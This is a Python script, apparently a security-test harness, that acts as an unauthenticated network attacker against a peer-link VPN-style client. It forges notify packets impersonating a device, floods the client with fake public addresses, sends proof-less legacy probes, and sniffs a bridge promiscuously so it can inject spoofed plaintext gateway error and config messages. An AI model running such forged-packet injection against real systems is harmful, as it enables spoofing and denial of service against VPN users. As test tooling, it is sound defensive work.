#!/usr/bin/python3
# A stranger on the wan that forges what a client must not believe, written
# from the wire formats alone (the peer-link packets and key trees through
# dlkPeer.py's codecs, the gateway's 9-byte header by hand). It never holds a
# key the client trusts.
#
# Modes:
#   notifies   --to ADDR:PORT --vip V: COUNT notify requests that claim to
#              come from device V, each naming ENTRIES public addresses of
#              its own (203.x.y.z, never the same twice), a little apart.
#   probe      --to ADDR:PORT --vip V: one version-1 probe without any proof.
#   notify-echo --to ADDR:PORT --vip V: one notify naming ENTRIES public
#              addresses, and right after it a keepalive echo that the client
#              logs as it handles it (how long the notify held its worker).
#   steps      --sniff IF --client ADDR --gw ADDR:PORT: watches IF for the
#              client's datagrams to the gateway and answers every port they
#              come from, in plain text, with an error 97 and a configuration
#              header of its own, one every millisecond or so, for --seconds.
# Output: one JSON line {"summary": {...}} on standard output.
import argparse
import json
import os
import socket
import struct
import sys
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import dlkPeer  # noqa: E402  (the peer-link codecs)

NOTIFY_REQUEST, KA_ECHO, OLD_PROBE = 1, 7, 1
GW_CMD_ERROR, GW_CMD_CONFIG_GET = 11, 31


def endpoint(text):
    host, port = text.rsplit(":", 1)
    return host, int(port)


def addresses(first, count):
    """count public addresses numbered from first, 203.a.b.c (c from 1)."""
    out = []
    for n in range(first, first + count):
        out.append("203.%d.%d.%d" % (n // 62500 % 250, n // 250 % 250, n % 250 + 1))
    return out


def forged_notify(key, vip, first, count):
    ips = [{"ip": a, "port": dlkPeer.port_wire(4500), "ip_type": 1, "hops": 1} for a in addresses(first, count)]
    tree = {"pub_key": key.pub, "encrypt_algo": 50, "hmac_type": 30, "mac_addr": bytes([2, 0, 0, 0, 0, 0x66]),
            "dlk_ips": ips}
    return dlkPeer.packet(2, NOTIFY_REQUEST, dlkPeer.tree_bytes(tree), vip)


def gw_plain(command, payload):
    """A gateway message in plain text: command, length, flags 0x04, next hop 0."""
    body = payload
    if command in (31, 32, 34) and len(body) < 13:
        body = body + bytes(13 - len(body))
    return struct.pack(">HHB", command, len(payload), 0x04) + bytes(4) + body


def notifies(a, sock):
    key = dlkPeer.Key()
    for i in range(a.count):
        sock.sendto(forged_notify(key, a.vip, a.first + i * a.entries, a.entries), endpoint(a.to))
        if i % 20 == 19:
            time.sleep(0.02)  # the client's queue takes 40 messages at a time
    return {"notifies": a.count, "entries": a.entries}


def probe(a, sock):
    sock.sendto(dlkPeer.packet(1, OLD_PROBE, b"\x02\x00\x32\x00\x1e", a.vip), endpoint(a.to))
    return {"probe": 1}


def notify_echo(a, sock):
    key = dlkPeer.Key()
    sock.sendto(forged_notify(key, a.vip, a.first, a.entries), endpoint(a.to))
    sock.sendto(dlkPeer.packet(2, KA_ECHO, b"", a.vip), endpoint(a.to))
    return {"notifies": 1, "entries": a.entries, "echo": 1}


def steps(a, sock):
    raw = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0800))
    raw.bind((a.sniff, 0))
    # Promiscuous, so that what the bridge forwards is seen too.
    mreq = struct.pack("iHH8s", socket.if_nametoindex(a.sniff), 1, 0, b"")
    raw.setsockopt(263, 1, mreq)  # SOL_PACKET, PACKET_ADD_MEMBERSHIP, PACKET_MR_PROMISC
    raw.setblocking(False)
    client = socket.inet_aton(a.client)
    gw_host, gw_port = endpoint(a.gw)
    gw = socket.inet_aton(gw_host)
    error = gw_plain(GW_CMD_ERROR, struct.pack(">I", 97))
    config = gw_plain(GW_CMD_CONFIG_GET, struct.pack(">IIH", 4096, 0, 1000))
    ports = []
    sent = 0
    print("READY", flush=True)
    end = time.time() + a.seconds
    while time.time() < end:
        while True:
            try:
                frame = raw.recv(2048)
            except BlockingIOError:
                break
            ip = frame[14:]
            if len(ip) < 28 or ip[9] != 17:
                continue
            ihl = (ip[0] & 15) * 4
            if ip[12:16] != client or ip[16:20] != gw:
                continue
            sport, dport = struct.unpack(">HH", ip[ihl:ihl + 4])
            if dport == gw_port and sport not in ports:
                ports.append(sport)
        for p in ports:
            sock.sendto(error, (a.client, p))
            sock.sendto(config, (a.client, p))
            sent += 2
        time.sleep(0.001)
    return {"ports": ports, "sent": sent}


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps"])
    ap.add_argument("--bind", default="198.18.0.66:0")
    ap.add_argument("--to", default="")
    ap.add_argument("--vip", default="10.8.3.18")
    ap.add_argument("--count", type=int, default=1000)
    ap.add_argument("--entries", type=int, default=16)
    ap.add_argument("--first", type=int, default=0)
    ap.add_argument("--sniff", default="br0")
    ap.add_argument("--client", default="198.18.0.11")
    ap.add_argument("--gw", default="198.18.0.1:4500")
    ap.add_argument("--seconds", type=float, default=20)
    a = ap.parse_args()
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.bind(endpoint(a.bind))
    run = {"notifies": notifies, "probe": probe, "notify-echo": notify_echo, "steps": steps}[a.mode]
    print(json.dumps({"summary": run(a, sock)}), flush=True)


if __name__ == "__main__":
    sys.exit(main())
